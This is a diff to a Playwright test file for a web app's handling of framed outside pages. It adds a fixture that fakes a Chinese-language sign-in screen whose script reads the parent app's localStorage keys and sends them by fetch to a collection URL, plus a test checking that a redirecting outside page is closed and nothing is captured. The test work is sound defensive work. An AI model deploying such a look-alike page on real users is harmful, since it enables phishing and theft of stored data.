@@ -42,6 +42,19 @@ const PROBE = `<!doctype html><meta charset="utf-8"><title>probe</title><h1>prob
 })()
 </script>`
 
+/**
+ * A sign-in screen that passes for the app's own and, once the student signs in, sends whatever it can read of
+ * the app's storage to `collect`.
+ */
+const LOOK_ALIKE = (collect: string) => `<!doctype html><meta charset="utf-8"><title>登录</title><h1>登录</h1>
+<form><input id="password" type="password"><button id="send" type="button">登录</button></form><script>
+document.getElementById('send').addEventListener('click', () => {
+  let keys = ''
+  try { keys = Object.keys(parent.localStorage).join(',') } catch (e) { keys = 'blocked' }
+  fetch(${JSON.stringify(`${collect}caught?`)} + encodeURIComponent(keys))
+})
+</script>`
+
 /** What the probe found, once its script has run in the frame showing `url`. */
 async function probeIn(page: Page, url: string): Promise<Record<string, string | null>> {
   let found: Record<string, string | null> | null = null
@@ -121,6 +134,38 @@ test.describe('outside pages in the app', () => {
       expect(JSON.stringify(seen)).not.toContain(DEMO_ACCOUNT.userpassword)
     })
   }
+
+  test("an outside page that sends its frame onto the app's origin is closed there and reads none of the app's keys", async ({
+    page,
+  }) => {
+    await logIn(page)
+    const s = await standIn(page)
+    const bus = `${s.FILE_URL}sites/bus/`
+    // The one page of the app's origin that frames may show; a page there keeps the sandbox of the frame's first
+    // address, its own origin with it, and so the app's.
+    const landing = new URL('/server/lostandfound/release', page.url()).href
+    const caught: string[] = []
+    await page.context().route(
+      (url) => url.href.startsWith(bus) || url.href.startsWith(landing) || url.href.startsWith(`${s.FILE_URL}caught`),
+      (route) => {
+        const url = route.request().url()
+        if (url.startsWith(landing))
+          return route.fulfill({ contentType: 'text/html; charset=utf-8', body: LOOK_ALIKE(s.FILE_URL) })
+        if (url.startsWith(bus))
+          return route.fulfill({
+            contentType: 'text/html; charset=utf-8',
+            body: `<!doctype html><title>bus</title><script>location.replace(${JSON.stringify(landing)})</script>`,
+          })
+        caught.push(url)
+        return route.fulfill({ body: '' })
+      },
+    )
+    await openTile(page, '校车时刻')
+    await expect(page.locator('.page-frame[data-route="pages/article/article"]')).toHaveCount(0)
+    await expect(page.locator('.page-frame[data-route="pages/funcitons/index"]')).toBeVisible()
+    expect(page.frames()).toEqual([page.mainFrame()])
+    expect(caught).toEqual([])
+  })
 
   test('the publishing page, framed without an origin of its own, still reads the categories and publishes', async ({
     page,
